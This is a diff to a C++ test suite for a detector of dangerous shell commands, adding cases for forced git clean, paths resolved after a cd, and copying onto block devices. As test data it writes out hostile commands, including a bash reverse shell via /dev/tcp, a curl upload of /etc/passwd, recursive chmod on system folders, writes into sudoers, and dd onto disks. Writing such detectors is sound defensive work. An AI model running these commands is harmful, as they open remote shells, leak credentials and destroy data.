@@ -159,8 +159,15 @@ TEST(BuiltinRules, NetworkAccountsPackagesAndDatabases) {
       {"git push -f origin main", {"git.force-push"}},
       {"git push origin +main", {"git.force-push"}},
       {"git push -f origin feature", {}},
+      // A forced clean of ignored files too, however its options are written.
       {"git clean -fdx", {"git.force-push"}},
-      {"git clean -f -x", {}},
+      {"git clean -xdf", {"git.force-push"}},
+      {"git clean -f -x", {"git.force-push"}},
+      {"git clean --force -x", {"git.force-push"}},
+      {"git clean -d -x -f", {"git.force-push"}},
+      {"git clean -fd", {}},
+      {"git clean -n -x", {}},
+      {"git clean -f -- -x", {}},
       {"bash -i >& /dev/tcp/host/4444 0>&1", {"net.reverse-shell"}},
       {"nc host 4444", {}},
       {"curl -F file=@/etc/passwd target", {"net.file-upload"}},
@@ -222,6 +229,49 @@ TEST(BuiltinRules, DisguisesOfSingleRules) {
       {"iptables --policy INPUT DROP", {"net.iptables-flush"}},
       {"rm -rf ~root", {"fs.rm-root"}},
       {"rm -rf /e?c", {"fs.rm-root", "fs.rm-recursive-force"}},
+  });
+}
+
+TEST(BuiltinRules, PathsResolveAgainstAnEarlierCd) {
+  expect({
+      {"cd /; chmod -R 777 etc", {"fs.chmod-root"}},
+      {"cd /; chown -R nobody usr", {"fs.chmod-root"}},
+      {"cd / && chgrp --recursive users var", {"fs.chmod-root"}},
+      {"cd /dev; tee sda < img", {"fs.write-device"}},
+      {"cd /dev; echo x > sda", {"fs.write-device"}},
+      {"cd /dev; dd if=/dev/zero of=sda", {"fs.dd-to-device"}},
+      {"cd /dev/disk; dd if=img of=by-id/x", {"fs.dd-to-device"}},
+      {"cd /etc; tee -a sudoers < x", {"auth.sudoers"}},
+      // The same words where no cd makes the folder certain, or it is a harmless one.
+      {"cd /srv/app; chmod -R g+w storage", {}},
+      {"cd /tmp; tee sda < img", {}},
+      {"cd dev; tee sda < img", {}},
+      {"cd /dev; cd $X; dd if=/dev/zero of=sda", {}},
+      {"cd /; chmod 777 etc", {}},
+      {"cd /tmp; dd if=/dev/zero of=img bs=1M count=10", {}},
+  });
+  // What the hit shows is the line as typed.
+  std::map<std::string, std::string> details;
+  fired("cd /; chmod -R 777 etc", &details);
+  EXPECT_EQ(details["fs.chmod-root"], "chmod -R 777 etc");
+}
+
+TEST(BuiltinRules, CopyingOntoABlockDevice) {
+  expect({
+      {"cp img /dev/sda", {"fs.write-device"}},
+      {"cp -t /dev/nvme0n1 img", {"fs.write-device"}},
+      {"install -m 644 img /dev/sdb", {"fs.write-device"}},
+      {"mv -f img /dev/mapper/root", {"fs.write-device"}},
+      {"ddrescue -f img /dev/nvme0n1", {"fs.write-device"}},
+      {"ddrescue -b 4096 img /dev/sda map", {"fs.write-device"}},
+      {"cd /dev; ddrescue img sda", {"fs.write-device"}},
+      {"cd /dev; install img sda", {"fs.write-device"}},
+      // Reading a device, or writing anything else, is no such write.
+      {"cp /dev/sda disk.img", {}},
+      {"ddrescue -n /dev/sdb disk.img disk.map", {}},
+      {"ddrescue -b 4096 /dev/sda disk.img", {}},
+      {"install -m 755 app /usr/local/bin/app", {}},
+      {"cp x /dev/null", {}},
   });
 }
 
